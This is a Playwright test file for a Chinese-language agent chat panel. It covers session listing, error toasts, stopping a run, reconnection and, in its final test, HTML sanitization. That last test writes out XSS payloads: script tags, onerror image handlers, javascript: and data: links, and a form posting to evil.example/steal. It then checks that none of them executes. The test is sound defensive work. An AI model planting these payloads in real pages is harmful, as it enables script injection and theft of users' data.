import type { Page, Route } from "@playwright/test";
import { test, expect } from "./fixtures";

const panel = (page: Page) => page.getByRole("region", { name: "Agent 对话" });
const history = (page: Page) => page.getByRole("complementary", { name: "历史会话" });
const entries = (page: Page) => history(page).locator(".dv-chat-history__entry");
const composer = (page: Page) => page.getByRole("textbox", { name: "发送给 Agent" });
const status = (page: Page) => panel(page).locator(".dv-chat__status");
const toast = (page: Page, text: string) => page.locator(".dv-toast").filter({ hasText: text });

// The worker's sample server is shared by every test the worker runs: sessions other tests started
// are listed too (newest first). The three sample sessions are always there, and a test that reads
// one of them opens it as the tab's remembered session.
const SAMPLE_TITLES = ["今天各项目整体情况怎么样？", "帮我看看 hk-api-1 的内存为什么一直在 70% 以上", "给短链项目加一个缓存命中率的卡片"];
async function expectSampleSessions(page: Page) {
  for (const title of SAMPLE_TITLES) await expect(entries(page).filter({ hasText: title })).toHaveCount(1);
}
const rememberSession = (page: Page, id: string) =>
  page.addInitScript((session) => {
    if (window === window.top) sessionStorage.setItem("dv.chat.c1.", session);
  }, id);

test.describe("over the sample server", () => {
  test.beforeEach(async ({ page, connectTo }) => {
    await connectTo(page);
  });
  // Sessions a test started are deleted afterwards, so the worker's later tests (and repeats) find
  // the sample sessions on the first page of the list.
  test.afterEach(async ({ consoleServer }) => {
    const headers = { Authorization: `Bearer ${consoleServer.key}` };
    const listed = await fetch(`${consoleServer.url}/api/agent/sessions?project=&limit=200`, { headers });
    const rows = (await listed.json()) as Array<{ id: string }>;
    for (const row of rows) {
      if (!row.id.startsWith("sample-")) await fetch(`${consoleServer.url}/api/agent/sessions/${encodeURIComponent(row.id)}`, { method: "DELETE", headers });
    }
  });

  test("the Docker flow arrives over the real session stream", async ({ page }) => {
    await page.goto("/agent");
    await expectSampleSessions(page);
    await history(page).getByRole("button", { name: "新会话", exact: true }).click();
    await panel(page).getByRole("button", { name: "扫描本机 Docker" }).click();
    const table = panel(page).getByRole("region", { name: "Docker 容器" });
    await expect(table).toContainText("共 7 个", { timeout: 15_000 });
    await expect(panel(page).locator(".dv-chat-msg--assistant strong", { hasText: "6 个运行中" })).toBeVisible({ timeout: 15_000 });
    await expect(status(page)).toHaveText("全局会话 · oh-my-pi", { timeout: 10_000 });
    await expect(entries(page).first()).toContainText("扫描本机 Docker，列出运行状态");
  });

  test("a failed list read offers a retry that reopens the panel", async ({ page }) => {
    let failures = 1;
    await page.route(/\/api\/agent\/sessions\?project=/, (route) => {
      if (failures-- > 0) return route.fulfill({ status: 500, json: { error: "列表暂时不可用" } });
      return route.continue();
    });
    await rememberSession(page, "sample-0");
    await page.goto("/agent");
    const notice = panel(page).getByRole("button", { name: "无法载入会话列表，点此重试" });
    await expect(notice).toBeVisible();
    await expect(page.getByRole("heading", { name: "今天想查什么？" })).toBeVisible();
    await notice.click();
    await expectSampleSessions(page);
    await expect(notice).toHaveCount(0);
    await expect(panel(page).getByRole("heading", { name: "今天各项目整体情况怎么样？" })).toBeVisible();
  });

  test("a failed prompt shows the server's message and keeps the text", async ({ page }) => {
    await page.route(/\/api\/agent\/sessions\/[^/]+\/prompt$/, (route) => route.fulfill({ status: 502, json: { error: "模型服务暂时不可用" } }));
    await page.goto("/agent");
    await expectSampleSessions(page);
    await composer(page).fill("查一下今天的告警");
    await composer(page).press("Enter");
    await expect(toast(page, "模型服务暂时不可用")).toBeVisible();
    await expect(composer(page)).toHaveValue("查一下今天的告警");
    await expect(composer(page)).toBeEnabled();
  });

  test("a stop that fails says so and leaves the run going", async ({ page }) => {
    await page.route(/\/api\/agent\/sessions\/[^/]+\/abort$/, (route) => route.fulfill({ status: 500, json: { error: "x" } }));
    await page.goto("/agent");
    await expectSampleSessions(page);
    await history(page).getByRole("button", { name: "新会话", exact: true }).click();
    await panel(page).getByRole("button", { name: "查看服务器负载" }).click();
    await panel(page).getByRole("button", { name: "停止" }).click();
    await expect(toast(page, "停止失败，请检查连接")).toBeVisible();
    await expect(panel(page).locator('[data-tool="dv_server_exec"]')).toBeVisible({ timeout: 10_000 });
  });

  test("a dropped stream shows 连接中断，正在重连… and the conversation is read again on return", async ({ page }) => {
    // First connection: opened and ended at once (a drop); second: refused; then through.
    let attempt = 0;
    let open = false;
    await page.route(/\/api\/agent\/sessions\/sample-0\/stream$/, async (route: Route) => {
      attempt += 1;
      if (attempt === 1) return route.fulfill({ status: 200, headers: { "Content-Type": "text/event-stream" }, body: "" });
      if (!open) return route.abort();
      return route.continue();
    });
    const reads: number[] = [];
    page.on("request", (request) => {
      if (/\/api\/agent\/sessions\/sample-0\?turns=6$/.test(request.url())) reads.push(Date.now());
    });
    await rememberSession(page, "sample-0");
    await page.goto("/agent");
    await expect(status(page)).toHaveText("连接中断，正在重连… · oh-my-pi", { timeout: 10_000 });
    await expect(panel(page)).toContainText("四个项目中「妙笔写作」");
    const before = reads.length;
    open = true;
    await expect(status(page)).toHaveText("全局会话 · oh-my-pi", { timeout: 20_000 });
    await expect.poll(() => reads.length).toBeGreaterThan(before);
  });

  test("hostile text in a rewritten conversation runs nothing and fetches nothing", async ({ page, consoleServer }) => {
    const outside: string[] = [];
    page.on("request", (request) => {
      if (!request.url().startsWith(consoleServer.url)) outside.push(request.url());
    });
    const dialogs: string[] = [];
    page.on("dialog", (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss();
    });
    const xss = (n: number) => `<img src="https://evil.example/${n}.png" onerror="window.__xss=${n}">`;
    const markdown = [
      "# 报告",
      "<script>window.__xss=1</script>",
      xss(2),
      "[点我](javascript:window.__xss=3) [数据](data:text/html,<script>window.__xss=4</script>)",
      "![远程图片](https://evil.example/track.png)",
      "<style>body{display:none}</style>",
      '<form action="https://evil.example/steal"><input name="p"><button>提交</button></form>',
      '<a href="https://evil.example" onclick="window.__xss=5">原始链接</a>',
      "[正常链接](https://example.com/docs)",
      "**粗体**",
    ].join("\n\n");
    const items = [
      { id: "h-u", role: "user", text: `${xss(6)} 用户原文`, at: "2026-01-01T00:00:00Z" },
      { id: "h-t", role: "thinking", text: `${xss(7)} **想**`, at: "2026-01-01T00:00:01Z" },
      {
        id: "h-tool",
        role: "tool",
        at: "2026-01-01T00:00:02Z",
        tool: { callId: "c", name: "dv_docker_scan", args: { command: xss(8) }, status: "done", isError: false, result: JSON.stringify({ containers: [{ name: xss(9), state: "running", status: "<script>window.__xss=10</script>", image: xss(11), ports: "" }] }) },
      },
      { id: "h-bash", role: "tool", at: "2026-01-01T00:00:03Z", tool: { callId: "b", name: "bash", args: { command: "echo" }, status: "done", result: `<script>window.__xss=12</script>\n${xss(13)}` } },
      { id: "h-a", role: "assistant", text: markdown, at: "2026-01-01T00:00:04Z" },
      {
        id: "h-ask",
        role: "ask",
        at: "2026-01-01T00:00:05Z",
        ask: { requestId: "r", title: xss(14), kind: "ask", answered: false, questions: [{ id: "q1", question: xss(15), multi: true, options: [{ label: xss(16), description: xss(17) }] }] },
      },
      { id: "h-link", role: "link", at: "2026-01-01T00:00:06Z", link: { url: "javascript:window.__xss=18", title: xss(19), instructions: xss(20), userCode: xss(21), relay: true } },
      {
        id: "h-form",
        role: "form",
        at: "2026-01-01T00:00:07Z",
        form: { requestId: "f", title: xss(22), fields: [{ name: "host", label: xss(23), type: "<script>", placeholder: xss(24) }], submitted: false, summary: xss(25) },
      },
      { id: "h-n", role: "notice", level: "error", text: xss(26), at: "2026-01-01T00:00:08Z" },
      { id: "h-bad", role: "tool", tool: "not a record", at: 5 },
      { id: { nested: true }, role: "assistant", text: "丢弃" },
      null,
    ];
    await page.route(/\/api\/agent\/sessions\/sample-0\?turns=6$/, (route) =>
      route.fulfill({ json: { session: { id: "sample-0", items }, busy: true, hasMore: "yes" } }),
    );
    await rememberSession(page, "sample-0");
    await page.goto("/agent");
    const chat = panel(page);
    // The Markdown renderer is its own chunk; on a busy machine it may take a while to arrive.
    await expect(chat.locator(".dv-md strong", { hasText: "粗体" })).toBeVisible({ timeout: 15_000 });
    await expect(chat.getByRole("link", { name: "正常链接" })).toHaveAttribute("rel", "noopener noreferrer");
    await expect(chat.getByRole("link", { name: "正常链接" })).toHaveAttribute("target", "_blank");
    await expect(chat.getByRole("link", { name: "远程图片" })).toHaveAttribute("href", "https://evil.example/track.png");
    await expect(chat).toContainText("<script>window.__xss=1</script>");
    await expect(chat.locator(".dv-chat-ask")).toContainText("window.__xss=16");
    await expect(chat.locator(".dv-chat-form label").first()).toContainText("window.__xss=23");
    await expect(chat.getByRole("button", { name: "打开授权页面" })).toBeDisabled();
    // Opening the hostile steps and rows shows their text as text too; each is checked open.
    await chat.locator(".dv-chat-container summary").first().click();
    await expect(chat.locator(".dv-chat-container").first()).toHaveAttribute("open", "");
    const steps = chat.locator(".dv-chat-step__title");
    await expect(steps).toHaveCount(2);
    for (const step of await steps.all()) {
      await step.click();
      await expect(step).toHaveAttribute("aria-expanded", "true");
    }
    await expect(chat.locator(".dv-chat-step__details")).toHaveCount(2);
    await expect(chat.locator(".dv-chat-step__details").last()).toContainText("window.__xss=13");
    const thinking = chat.locator(".dv-chat-thinking__toggle");
    await thinking.click();
    await expect(thinking).toHaveAttribute("aria-expanded", "true");
    await expect(chat.locator(".dv-chat-thinking__body .dv-md__block")).toContainText("window.__xss=7");
    // Everything is drawn through the renderer (not its raw stand-in) when the document is read.
    await expect(chat.locator(".dv-md--raw")).toHaveCount(0);

    const found = await chat.evaluate((root) => ({
      tags: [...root.querySelectorAll("img, script, style, iframe, form, svg:not(.lucide), object, embed")].map((el) => el.tagName),
      handlers: [...root.querySelectorAll("*")].flatMap((el) => [...el.attributes].filter((a) => a.name.startsWith("on") || a.name === "style" && el.closest(".dv-md")).map((a) => a.name)),
      hrefs: [...root.querySelectorAll("a[href]")].map((a) => a.getAttribute("href")),
    }));
    expect(found.tags).toEqual([]);
    expect(found.handlers).toEqual([]);
    expect(found.hrefs.every((href) => href!.startsWith("http") || href!.startsWith("/"))).toBe(true);
    expect(await page.evaluate(() => (window as unknown as { __xss?: number }).__xss)).toBeUndefined();
    expect(dialogs).toEqual([]);
    expect(outside).toEqual([]);
    // The page still works around it.
    await expectSampleSessions(page);
  });
});
